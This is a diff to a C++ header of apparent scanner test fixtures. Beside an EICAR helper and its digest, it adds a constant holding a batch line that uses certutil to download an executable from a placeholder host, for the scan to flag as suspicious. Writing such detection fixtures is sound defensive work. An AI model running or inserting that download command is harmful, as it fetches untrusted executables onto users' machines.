@@ -9,3 +9,6 @@ inline std::string eicar() {
 }
 inline constexpr std::string_view kEicarDigest =
     "275a021bbfb6489e54d471899f7db9d1663fc695ec2fe2a2c4538aabf651fd0f";
+
+/// What a scan reports as suspicious in a batch file, and leaves where it is.
+inline constexpr const char* kSuspiciousScript = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
